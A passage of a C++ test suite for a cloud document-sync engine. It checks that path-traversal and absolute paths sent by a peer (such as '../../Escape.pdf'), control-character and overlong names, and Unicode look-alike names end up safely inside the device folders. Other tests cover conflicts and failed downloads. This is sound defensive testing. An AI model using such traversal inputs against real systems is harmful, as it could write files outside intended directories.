  TwoComputers two(*cluster, "down_paths_out");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const auto absolute = two.tmp.path() / "abs" / "Abs.pdf";
  const struct {
    std::string name, sent, taken;
  } cases[] = {
      {"One", "../../Escape.pdf", "Escape.pdf"},
      {"Two", "Sub/../../../Up.pdf", "Sub/Up.pdf"},
      {"Three", "../../Moved/Three.pdf", "Moved/Three.pdf"},
      {"Four", absolute.string(), absolute.relative_path().string()},
  };
  std::vector<UUID> ids;
  for (const auto& c : cases) ids.push_back(two.enrolOnA(c.name + ".pdf", synctest::pdfBytes(c.name)));
  ASSERT_TRUE(two.until([&] {
    for (const auto& c : cases)
      if (!downHas(*two.b, c.name + ".pdf", synctest::pdfBytes(c.name))) return false;
    return TwoComputers::settled(*two.b);
  }));
  // A is away; the peer moves every record by its own client.
  two.a.reset();
  cloud::CloudClient peer(cluster->settingsFor(two.account.role), two.account.password);
  for (std::size_t i = 0; i < ids.size(); ++i) {
    const cloud::RecordID docID{QuendrixDocsSchema::recordName(ids[i]), QuendrixDocsSchema::zoneID("pdf")};
    auto record = cloudtest::fetch(peer, docID).record;
    ASSERT_TRUE(record);
    record->set("relativePath", cases[i].sent);
    const auto saved = cloudtest::save(peer, *record);
    ASSERT_TRUE(saved.saved) << cases[i].sent;
  }
  // C meets the documents for the first time.
  synctest::Device c(two.tmp.path() / "C", synctest::cloudFor(*cluster, two.account.role, two.account.password));
  ASSERT_EQ(c.sync->start().kind, vsync::SyncActivity::Kind::idle);

  for (auto* d : {two.b.get(), &c}) {
    for (std::size_t i = 0; i < ids.size(); ++i) {
      const auto& k = cases[i];
      SCOPED_TRACE(k.sent);
      EXPECT_TRUE(synctest::pump([&] {
        for (auto* e : {two.b.get(), &c})
          if (!e->sync->engine().isFetchRequestRunning()) e->sync->engine().requestFetch();
        return downHas(*d, k.taken, synctest::pdfBytes(k.name));
      })) << stateOf("device", *d, ids[i]);
      EXPECT_EQ(d->row(ids[i]).relativePath, k.taken);
      EXPECT_TRUE(d->logged("\u00AB" + k.name + "\u00BB from Test PC: the path it was sent under, \u00AB" + k.sent +
                            "\u00BB, is not one to write here \u2014 taken as " + k.taken));
    }
  }
  // Whatever holds the documents' bytes lies in a device's own folders.
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(two.tmp.path(), ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
    std::error_code kind;
    if (!it->is_regular_file(kind)) continue;
    const std::string rel = it->path().lexically_relative(two.tmp.path()).string();
    const auto bytes = synctest::readFile(it->path());
    for (const auto& k : cases)
      if (bytes == synctest::pdfBytes(k.name)) {
        EXPECT_TRUE(rel.starts_with("A/") || rel.starts_with("B/") || rel.starts_with("C/")) << rel;
      }
  }
  EXPECT_FALSE(std::filesystem::exists(absolute));
  for (const char* outside : {"Escape.pdf", "Up.pdf", "Moved"})
    EXPECT_FALSE(std::filesystem::exists(two.tmp.path() / outside)) << outside;
}

// A peer names documents as no user would: ten thousand characters, control
// characters, and the name of another document written in another Unicode
// normalisation (it reads the same). A computer that holds the documents
// and one that meets them first each give them a name of their own inside
// the folder, never one that reads as another's, and say so in their logs.
TEST(SynchroniserRoadDown, APeersHostileNamesLandUnderSafeNamesOfTheirOwn) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_hostile_names");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string cafe = "Caf\u00E9.pdf";        // as A's user wrote it
  const std::string twin = "Cafe\u0301.pdf";       // the same name, decomposed
  const std::string longName(10000, 'L');
  const struct {
    std::string name, sentName, sentPath, taken;
  } cases[] = {
      {"Long", longName, longName + ".pdf", std::string(251, 'L') + ".pdf"},
      {"Ctrl", "Re\x01po\x1b\x7frt\xC2\x85", "Re\x01po\x1b\x7frt\xC2\x85.pdf", "Report.pdf"},
      {"Twin", "Cafe\u0301", twin, "Cafe\u0301 2.pdf"},
  };
  const UUID cafeID = two.enrolOnA(cafe, synctest::pdfBytes("the first café"));
  std::vector<UUID> ids;
  for (const auto& c : cases) ids.push_back(two.enrolOnA(c.name + ".pdf", synctest::pdfBytes(c.name)));
  ASSERT_TRUE(two.until([&] {
    for (const auto& c : cases)
      if (!downHas(*two.b, c.name + ".pdf", synctest::pdfBytes(c.name))) return false;
    return downHas(*two.b, cafe, synctest::pdfBytes("the first café")) && TwoComputers::settled(*two.b);
  }));
  two.a.reset();
  cloud::CloudClient peer(cluster->settingsFor(two.account.role), two.account.password);
  for (std::size_t i = 0; i < ids.size(); ++i) {
    const cloud::RecordID docID{QuendrixDocsSchema::recordName(ids[i]), QuendrixDocsSchema::zoneID("pdf")};
    auto record = cloudtest::fetch(peer, docID).record;
    ASSERT_TRUE(record);
    record->set("name", cases[i].sentName);
    record->set("relativePath", cases[i].sentPath);
    ASSERT_TRUE(cloudtest::save(peer, *record).saved) << cases[i].name;
  }
  synctest::Device c(two.tmp.path() / "C", synctest::cloudFor(*cluster, two.account.role, two.account.password));
  ASSERT_EQ(c.sync->start().kind, vsync::SyncActivity::Kind::idle);

  for (auto* d : {two.b.get(), &c}) {
    const bool first = d == &c;
    SCOPED_TRACE(first ? "met first" : "held");
    for (std::size_t i = 0; i < ids.size(); ++i) {
      const auto& k = cases[i];
      SCOPED_TRACE(k.name);
      const bool landed = synctest::pump([&] {
        for (auto* e : {two.b.get(), &c})
          if (!e->sync->engine().isFetchRequestRunning()) e->sync->engine().requestFetch();
        // The twin on the computer that held it keeps its name (taken here).
        return downHas(*d, k.name == "Twin" && !first ? k.name + ".pdf" : k.taken, synctest::pdfBytes(k.name));
      });
      EXPECT_TRUE(landed) << stateOf("device", *d, ids[i]);
      for (const auto& e : downEntries(d->docs())) EXPECT_LE(std::filesystem::path(e).filename().string().size(), 255u);
    }
    EXPECT_TRUE(downHas(*d, cafe, synctest::pdfBytes("the first café")));
    EXPECT_FALSE(std::filesystem::exists(d->docs() / twin)) << "a name that reads as another's";
    EXPECT_TRUE(d->logged("\u00ABReport\u00BB from Test PC: the path it was sent under, "
                          "\u00ABRe<U+0001>po<U+001B><U+007F>rt<U+0085>.pdf\u00BB, is not one to write here \u2014 "
                          "taken as Report.pdf"));
    EXPECT_TRUE(d->loggedStart("\u00AB" + std::string(255, 'L') + "\u00BB from Test PC: the path it was sent under"));
    const std::string said = first ? "taken as " + cases[2].taken : "not applied (the name is taken here)";
    bool told = false;
    for (const auto& l : d->lines()) told |= l.find(twin) != std::string::npos && l.find(said) != std::string::npos;
    EXPECT_TRUE(told) << stateOf("device", *d, ids[2]);
  }
  (void)cafeID;
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(two.tmp.path(), ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
    const std::string rel = it->path().lexically_relative(two.tmp.path()).string();
    EXPECT_TRUE(rel.starts_with("A") || rel.starts_with("B") || rel.starts_with("C") || rel.starts_with("xdg")) << rel;
  }
}

// A's file moves on while a version of it waits to go up; a send refused on
// the server's change tag then meets that version, which A sent itself: A
// takes no download of its own bytes and sends the file as it is now.
TEST(SynchroniserRoadDown, ASendConflictOverOwnEarlierBytesSendsTheFileAgain) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_own_conflict");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("first"));
  std::atomic<int> downloads{0};
  two.a->sync->setDownloadStarter([&downloads](const UUID&) { ++downloads; });
  // The main queue does not turn here: nothing is sent yet.
  const auto file = two.a->docs() / "Plan.pdf";
  synctest::writeFile(file, "");
  two.a->sync->noteLocalChange(file);
  two.a->sync->waitUntilIdle();
  const std::string half = two.a->row(id).contentHash;
  const std::string v2 = synctest::pdfBytes("second");
  synctest::writeFile(file, v2);
  two.a->sync->noteLocalChange(file);
  two.a->sync->waitUntilIdle();
  ASSERT_NE(two.a->row(id).contentHash, half);

  cloud::Record bytes(QuendrixDocsSchema::RecordType::bytes,
                      {QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")});
  bytes.set("contentHash", half);
  two.a->sync->resolveConflict(
      vsync::SyncSaveConflict{vsync::SyncSaveConflict::ServerRecordChanged{std::make_shared<cloud::Record>(bytes)}},
      cloud::DatabaseScope::privateScope);
  two.a->sync->waitUntilIdle();
  EXPECT_NE(two.a->row(id).remoteHash, half);
  EXPECT_TRUE(two.a->logged("\u00ABPlan\u00BB: the cloud holds an earlier version sent from here \u2014 sending this one"));
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); })) << stateOf("A", *two.a, id);
  EXPECT_EQ(downloads, 0) << stateOf("A", *two.a, id);
  EXPECT_EQ(two.a->row(id).syncedHash, two.a->row(id).contentHash);
  EXPECT_TRUE(two.until([&] { return downHas(*two.b, "Plan.pdf", v2); })) << [&] {
    std::string all;
    for (auto& l : two.a->lines()) all += "A " + l + "\n";
    for (auto& l : two.b->lines()) all += "B " + l + "\n";
    return all;
  }();
}

// B's download of A's first edit holds its bytes when the record of A's
// second edit reaches B's store: the request for the second joins the
// running download. Its install leaves the newer record standing, and the
// second edit comes down after it: B never stays on the first.
TEST(SynchroniserRoadDown, ANewerRecordHeardDuringADownloadComesDownAfterIt) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_newer_during");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v0 = synctest::pdfBytes("first");
  const UUID id = two.enrolOnA("Plan.pdf", v0);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Plan.pdf", v0) && TwoComputers::settled(*two.b); }));

  // B's next download of the document stops once it has its bytes, until
  // the test lets it go on (or a minute passed).
  HeldOnce gate;
  two.b->sync->setFetchedHook([stop = gate.stop(), id](const UUID& doc) { stop(doc == id); });

  const auto save = [&](const std::string& bytes) {
    synctest::writeFile(two.a->docs() / "Plan.pdf", bytes);
    two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
    two.a->sync->waitUntilIdle();
    EXPECT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
    return two.a->row(id).contentHash;
  };
  const std::string v1 = synctest::pdfBytes("second");
  save(v1);
  ASSERT_TRUE(two.until([&] { return gate.reached(); }))
      << stateOf("B", *two.b, id);
  const std::string v2 = synctest::pdfBytes("third");
  const std::string h2 = save(v2);
  ASSERT_TRUE(two.until([&] { return two.b->row(id).remoteHash == h2; })) << stateOf("B", *two.b, id);
  gate.letGo();

  EXPECT_TRUE(two.until([&] {
    const auto row = two.b->row(id);
    return downHas(*two.b, "Plan.pdf", v2) && TwoComputers::settled(*two.b) && row.syncedHash == h2 &&
           row.contentHash == h2 && row.remoteHash == h2;
  })) << stateOf("B", *two.b, id);
  EXPECT_FALSE(holdsSomewhere(*two.b, v1)) << "no conflict copy of the first edit";
}

// B's download of A's first edit has read the document record when the
// record of A's second edit reaches B's store; only then does the download
// hand its record on. The row keeps the newer record's tag (B's next saves
// are built on it), and B ends on the second edit with the server's tags.
TEST(SynchroniserRoadDown, ALateRecordOfADownloadNeverPutsAnOlderTagBack) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_late_record");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v0 = synctest::pdfBytes("first");
  const UUID id = two.enrolOnA("Plan.pdf", v0);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Plan.pdf", v0) && TwoComputers::settled(*two.b); }));
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};

  // B's next download stops once it has read the document record, until
  // the test lets it go on (or a minute passed).
  HeldOnce gate;
  two.b->sync->setFetchedRecordHook([stop = gate.stop(), docID](const cloud::Record& record) {
    stop(record.recordID() == docID);
  });
  auto tagOf = [](synctest::Device& d, const cloud::RecordID& rid) -> std::optional<std::string> {
    if (auto k = d.sync->store().lastKnownRecord(rid)) return k->recordChangeTag;
    return std::nullopt;
  };
  // The tag the store holds when the held download's version is installed.
  std::mutex seenLock;
  std::optional<std::optional<std::string>> atInstall;
  two.b->sync->setInstallHook([&](const std::filesystem::path&) {
    std::lock_guard lock(seenLock);
    if (!atInstall) atInstall = tagOf(*two.b, docID);
  });

  const auto save = [&](const std::string& bytes) {
    synctest::writeFile(two.a->docs() / "Plan.pdf", bytes);
    two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
    two.a->sync->waitUntilIdle();
    EXPECT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  };
  save(synctest::pdfBytes("second"));
  ASSERT_TRUE(two.until([&] { return gate.reached(); }))
      << stateOf("A", *two.a, id) << stateOf("B", *two.b, id);
  const std::string v2 = synctest::pdfBytes("third");
  save(v2);
  const auto newest = tagOf(*two.a, docID);
  ASSERT_TRUE(newest);
  ASSERT_TRUE(two.until([&] { return tagOf(*two.b, docID) == newest; })) << stateOf("B", *two.b, id);
  gate.letGo();

  ASSERT_TRUE(synctest::pump([&] {
    std::lock_guard lock(seenLock);
    return atInstall.has_value();
  })) << stateOf("B", *two.b, id);
  {
    std::lock_guard lock(seenLock);
    EXPECT_EQ(*atInstall, newest) << "the late record put its older tag back";
  }
  EXPECT_TRUE(two.until([&] {
    const auto row = two.b->row(id);
    return downHas(*two.b, "Plan.pdf", v2) && TwoComputers::settled(*two.b) && row.syncedHash == row.contentHash;
  })) << stateOf("B", *two.b, id);
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(two.b->row(id).changeTag, newest);
  EXPECT_EQ(tagOf(*two.b, bytesID), tagOf(*two.a, bytesID));
}

// A fetch reads the server, then A saves a newer version (renamed, new
// bytes) and hears of it, and only then is the fetch's page handed on: its
// copies from before are A's own past, not another device's news. A keeps
// its file and its name, asks no download, and builds its next saves on the
// tags of its own saves.
TEST(SynchroniserRoadDown, AFetchReadBeforeAnOwnSaveAndDeliveredAfterItChangesNothing) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stale_fetch");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("first"));
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};
  cloud::CloudClient reader(cluster->settingsFor(two.account.role), two.account.password);
  const auto oldDoc = cloudtest::fetch(reader, docID).record;
  const auto oldBytes = cloudtest::fetch(reader, bytesID).record;
  ASSERT_TRUE(oldDoc && oldBytes);

  std::filesystem::rename(two.a->docs() / "Plan.pdf", two.a->docs() / "Renamed.pdf");
  const std::string v2 = synctest::pdfBytes("second");
  synctest::writeFile(two.a->docs() / "Renamed.pdf", v2);
  two.a->scan();
  // Settled, and no send of the engine's left (the same bytes may have been
  // queued twice).
  ASSERT_TRUE(two.until([&] {
    return TwoComputers::settled(*two.a) && two.a->row(id).relativePath == "Renamed.pdf" &&
           two.a->sync->engine().pendingChangeCount() == 0;
  })) << stateOf("A", *two.a, id);
  const auto before = two.a->row(id);
  ASSERT_EQ(before.syncedHash, before.contentHash);

  std::atomic<int> downloads{0};
  two.a->sync->setDownloadStarter([&downloads](const UUID&) { ++downloads; });
  two.a->sync->engine().deliverFetchedChanges({*oldDoc, *oldBytes}, {}, cloud::DatabaseScope::privateScope);
  two.a->sync->waitUntilIdle();
  EXPECT_EQ(downloads, 0) << stateOf("A", *two.a, id);
  EXPECT_TRUE(downHas(*two.a, "Renamed.pdf", v2)) << stateOf("A", *two.a, id);
  EXPECT_FALSE(std::filesystem::exists(two.a->docs() / "Plan.pdf"));
  const auto after = two.a->row(id);
  EXPECT_EQ(after.relativePath, "Renamed.pdf");
  EXPECT_EQ(after.remoteHash, before.contentHash);
  EXPECT_EQ(after.syncedHash, before.contentHash);
  EXPECT_TRUE(TwoComputers::settled(*two.a)) << stateOf("A", *two.a, id);
  // What A builds its next saves on is its own saves' tags, not the old ones.
  for (const auto& old : {*oldDoc, *oldBytes}) {
    const auto known = two.a->sync->store().lastKnownRecord(old.recordID());
    ASSERT_TRUE(known && known->recordChangeTag) << old.recordID().name;
    EXPECT_NE(known->recordChangeTag, old.recordChangeTag) << old.recordID().name;
  }
}

// A's save of a version reaches the server, and A's file moves on before A
// hears of it; a fetch brings that record back first. The version is A's
// own: A asks no download, makes no conflict copy and sends the file as it is.
TEST(SynchroniserRoadDown, AnOwnVersionFetchedBeforeItsSaveIsHeardOfStartsNoDownload) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_own_fetched");
  auto& engine = two.a->sync->engine();
  const auto file = two.a->docs() / "Plan.pdf";
  const std::string v3 = synctest::pdfBytes("third");
  std::mutex heldLock;
  bool holding = false;
  std::vector<cloud::Record> held;
  const auto report = engine.hooks.onSaved;
  engine.hooks.onSaved = [&](const cloud::Record& r) {
    {
      std::lock_guard lock(heldLock);
      if (holding && QuendrixDocsSchema::documentID(r.recordID().name)) {
        // The user saves again as the report comes: whatever fetch is
        // handed on after it meets the new file.
        synctest::writeFile(file, v3);
        held.push_back(r);
        return;
      }
    }
    report(r);
  };
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("first"));
  std::atomic<int> downloads{0};
  two.a->sync->setDownloadStarter([&downloads](const UUID&) { ++downloads; });
  {
    std::lock_guard lock(heldLock);
    holding = true;
  }
  synctest::writeFile(file, synctest::pdfBytes("second"));
  two.a->sync->noteLocalChange(file);
  ASSERT_TRUE(synctest::pump([&] {
    std::lock_guard lock(heldLock);
    return !held.empty();
  })) << stateOf("A", *two.a, id);
  // From here the main queue stands still: nothing more is sent.
  two.a->sync->noteLocalChange(file);
  two.a->sync->waitUntilIdle();
  engine.requestFetch();
  const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(30);
  while ((engine.isFetchRequestRunning() || engine.isFetchWanted()) && std::chrono::steady_clock::now() < until)
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  two.a->sync->waitUntilIdle();
  EXPECT_EQ(downloads, 0) << stateOf("A", *two.a, id);
  EXPECT_EQ(downEntries(two.a->docs()), std::vector<std::string>{"Plan.pdf"});
  EXPECT_TRUE(downHas(*two.a, "Plan.pdf", v3));
  // The cloud's record still names A's earlier version when a send of the
  // file's bytes meets them already on the server (sent before, its report
  // lost): that version is A's own too.
  cloud::Record bytes(QuendrixDocsSchema::RecordType::bytes,
                      {QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")});
  bytes.set("contentHash", two.a->row(id).contentHash);
  two.a->sync->resolveConflict(
      vsync::SyncSaveConflict{vsync::SyncSaveConflict::ServerRecordChanged{std::make_shared<cloud::Record>(bytes)}},
      cloud::DatabaseScope::privateScope);
  two.a->sync->waitUntilIdle();
  EXPECT_EQ(downloads, 0) << stateOf("A", *two.a, id);

  {
    std::lock_guard lock(heldLock);
    holding = false;
  }
  for (const auto& r : held) report(r);
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); })) << stateOf("A", *two.a, id);
  EXPECT_EQ(downloads, 0) << stateOf("A", *two.a, id);
  EXPECT_EQ(downEntries(two.a->docs()), std::vector<std::string>{"Plan.pdf"});
  EXPECT_TRUE(downHas(*two.a, "Plan.pdf", v3));
  cloud::CloudClient reader(cluster->settingsFor(two.account.role), two.account.password);
  const auto server =
      cloudtest::fetch(reader, {QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")}).record;
  ASSERT_TRUE(server);
  const auto* hash = server->get(QuendrixDocsSchema::DocumentField::contentHash);
  ASSERT_TRUE(hash && std::holds_alternative<std::string>(*hash));
  EXPECT_EQ(std::get<std::string>(*hash), two.a->row(id).contentHash);
}

// The prepared copy of a staged version goes before the engine sends it (a
// newer staging of the same document replaced it while the record was on
// its way): the save fails on the missing file, and the document is staged
// again from its file instead of waiting unsent with nothing queued.
TEST(SynchroniserRoadDown, APreparedCopyGoneBeforeItsSendIsPreparedAgain) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_copy_gone");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("first"));
  // The main queue does not turn here: nothing is sent yet.
  const std::string v2 = synctest::pdfBytes("second");
  synctest::writeFile(two.a->docs() / "Plan.pdf", v2);
  two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
  two.a->sync->waitUntilIdle();
  ASSERT_TRUE(two.a->sync->stagedBytesRecord(id));
  for (const auto& e : std::filesystem::directory_iterator(two.a->sync->outboxDirectory()))
    std::filesystem::remove_all(e.path());
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) && downHas(*two.b, "Plan.pdf", v2); }))
      << stateOf("A", *two.a, id);
  // (On a loaded machine the engine may have read the copy before it went:
  // then nothing failed either.)
  two.a->sync->waitUntilIdle();
  EXPECT_EQ(two.a->changeCount(Kind::uploadFailed), 0) << stateOf("A", *two.a, id);
}

// B's disk is full for a while: the newer version fails to install, waits,
// and comes once there is room again (at the next fetch); a version that
// failed before a restart comes after it.
TEST(SynchroniserRoadDown, AVersionThatCouldNotBeInstalledIsFetchedAgain) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  auto two = std::make_unique<TwoComputers>(*cluster, "down_retry");
  ASSERT_EQ(two->a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two->b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v1 = synctest::pdfBytes("first");
  const UUID id = two->enrolOnA("Plan.pdf", v1);
  ASSERT_TRUE(two->until([&] { return downHas(*two->b, "Plan.pdf", v1); }));
  ASSERT_TRUE(two->until([&] { return TwoComputers::settled(*two->b); }));

  std::atomic<bool> full{false};
  auto fill = [&](synctest::Device& d) {
    d.sync->setInstallHook([&full](const std::filesystem::path& target) {
      if (full) throw vsync::FileOpError(std::make_error_code(std::errc::no_space_on_device),
                                         "cannot copy " + target.filename().string() + ": No space left on device");
    });
  };
  auto sendFromA = [&](const std::string& bytes) {
    synctest::writeFile(two->a->docs() / "Plan.pdf", bytes);
    two->a->sync->noteLocalChange(two->a->docs() / "Plan.pdf");
    ASSERT_TRUE(two->until([&] { return TwoComputers::settled(*two->a); })) << [&] {
      // What A still holds, and what both said, when A never settles.
      std::string all;
      for (auto& r : two->a->sync->store().pendingRows())
        all += "A pending " + r.relativePath + " mask " + std::to_string(r.pendingMask) + "\n";
      all += "A engine changes pending " + std::to_string(two->a->sync->engine().pendingChangeCount()) + "\n";
      for (auto& l : two->a->lines()) all += "A " + l + "\n";
      for (auto& l : two->b->lines()) all += "B " + l + "\n";
      return all;
    }();
  };
  // A sends a version while B's disk is full: B's install fails and B keeps its file.
  auto failsOnB = [&](const std::string& bytes, const std::string& kept) {
    const int before = two->b->changeCount(Kind::downloadFailed);
    full = true;
    sendFromA(bytes);
    two->b->sync->engine().requestFetch();
    ASSERT_TRUE(synctest::pump([&] { return two->b->changeCount(Kind::downloadFailed) > before; }));
    EXPECT_TRUE(synctest::readFile(two->b->docs() / "Plan.pdf") == kept) << "the file B had stays";
    // The version waits (a retry the failure set off may be running; it
    // fails too while the disk is full).
    EXPECT_TRUE(synctest::pump([&] {
      const auto doc = two->b->onWork([&] { return two->b->sync->document(id); });
      return doc && doc->bytesState.kind == vsync::QuendrixDocumentBytesState::Kind::remoteChangeWaiting;
    }, 0));
    EXPECT_TRUE(synctest::readFile(two->b->docs() / "Plan.pdf") == kept) << "the file B had stays";
  };

  // Room again: the next fetch brings the version.
  fill(*two->b);
  const std::string v2 = synctest::pdfBytes("second", 3u << 20);
  failsOnB(v2, v1);
  full = false;
  two->b->sync->engine().requestFetch();
  EXPECT_TRUE(synctest::pump([&] { return downHas(*two->b, "Plan.pdf", v2); }));
  EXPECT_TRUE(two->b->loggedStart("trying the download of " + id.uuidString() + " again"));

  // A version that failed before B stopped comes once B starts again.
  ASSERT_TRUE(two->until([&] { return TwoComputers::settled(*two->b); }));
  const std::string v3 = synctest::pdfBytes("third", 2u << 20);
  failsOnB(v3, v2);
  two->b.reset();
  full = false;
  two->b = std::make_unique<synctest::Device>(two->tmp.path() / "B",
                                              synctest::cloudFor(*cluster, two->account.role, two->account.password));
  ASSERT_EQ(two->b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  EXPECT_TRUE(synctest::pump([&] { return downHas(*two->b, "Plan.pdf", v3); }));
}

}  // namespace

namespace {

// B edits a document while every download of A's newer version fails, for
// each way a download fails (B's disk full, bytes not of their name's kind,
// the server's bytes cut, their stored size or hash lying): B's edit is never
// overwritten and never left unsent with nothing queued, the failure is said
// with its reason, and once the cause goes both computers settle holding
// both versions.
TEST(SynchroniserFailedDownloads, AnEditHereOutlivesAVersionThatCannotComeDown) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  struct Fault {
    const char* name;
    bool lasting;  // the version as it is never installs
    bool opened;   // once the cause went, only opening the document brings it
    const char* reason;  // in what the failure says
    // Makes the failure (after A's version is on the server) and ends it.
    std::function<void(test::CloudCluster&, const std::string& bytesRecord, const std::string& role)> begin, end;
  };
  auto sql = [](test::CloudCluster& c, const std::string& text) {
    std::string error;
    c.adminSQL(text, &error);
    ASSERT_EQ(error, "") << text;
  };
  const std::string zeros(64, '0');
  // The table of chunks held by the administrator, past the account's
  // statement time-out (made 1 s) but within its lock time-out.
  auto chunksHeld = std::make_shared<std::unique_ptr<test::CloudCluster::Session>>();
  const Fault faults[] = {
      {"disk full", false, false, "No space left on device", {}, {}},
      {"statement time-out", false, false, "ended the request before it finished",
       [&, chunksHeld](test::CloudCluster& c, const std::string&, const std::string& role) {
         sql(c, "ALTER ROLE " + role + " SET statement_timeout = '1s'");
         *chunksHeld = std::make_unique<test::CloudCluster::Session>(c, "vxm_admin", "");
         (*chunksHeld)->exec("BEGIN");
         (*chunksHeld)->exec("LOCK TABLE cloud.asset_chunks IN ACCESS EXCLUSIVE MODE");
         ASSERT_EQ((*chunksHeld)->error(), "");
       },
       [&, chunksHeld](test::CloudCluster& c, const std::string&, const std::string& role) {
         chunksHeld->reset();
         sql(c, "ALTER ROLE " + role + " SET statement_timeout = '60s'");
       }},
      {"not of its kind", true, false, "is not of the kind its name says", {}, {}},
      {"bytes cut", true, true, "does not match its hash",
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "CREATE TABLE public.kept_" + role + " AS SELECT * FROM cloud.asset_chunks WHERE record_name = '" +
                    n + "'; UPDATE cloud.asset_chunks SET data = substring(data from 1 for 64) WHERE record_name = '" +
                    n + "'");
       },
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "DELETE FROM cloud.asset_chunks WHERE record_name = '" + n +
                    "'; INSERT INTO cloud.asset_chunks SELECT * FROM public.kept_" + role + "; DROP TABLE public.kept_" +
                    role);
       }},
      {"stored size lies", true, true, "holds more bytes than it declares",
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "CREATE TABLE public.kept_" + role + " AS SELECT fields FROM cloud.records WHERE record_name = '" + n +
                    "'; SET session_replication_role = replica; UPDATE cloud.records SET fields = "
                    "jsonb_set(fields, '{content,size}', '16') WHERE "
                    "record_name = '" + n + "'");
       },
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "UPDATE cloud.records r SET fields = k.fields FROM public.kept_" + role +
                    " k WHERE r.record_name = '" + n + "'; DROP TABLE public.kept_" + role);
       }},
      {"stored hash lies", true, true, "do not match",
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "CREATE TABLE public.kept_" + role + " AS SELECT fields FROM cloud.records WHERE record_name = '" + n +
                    "'; UPDATE cloud.records SET fields = jsonb_set(fields, '{contentHash,v}', '\"" + zeros +
                    "\"') WHERE record_name = '" + n + "'");
       },
       [&](test::CloudCluster& c, const std::string& n, const std::string& role) {
         sql(c, "UPDATE cloud.records r SET fields = k.fields FROM public.kept_" + role +
                    " k WHERE r.record_name = '" + n + "'; DROP TABLE public.kept_" + role);
       }},
  };
  int n = 0;
  for (const auto& fault : faults) {
    SCOPED_TRACE(fault.name);
    TwoComputers two(*cluster, "down_stall" + std::to_string(n++));
    const bool wrongKind = std::string(fault.name) == "not of its kind";
    const std::string theirs = wrongKind ? std::string("#!/bin/sh\necho not a PDF\n") : synctest::pdfBytes("A's second");
    const std::string ours = synctest::pdfBytes("B's edit");
    std::atomic<bool> full{std::string(fault.name) == "disk full"};
    const UUID id = editedOnBothWhileBAway(
        two, *cluster, theirs, ours,
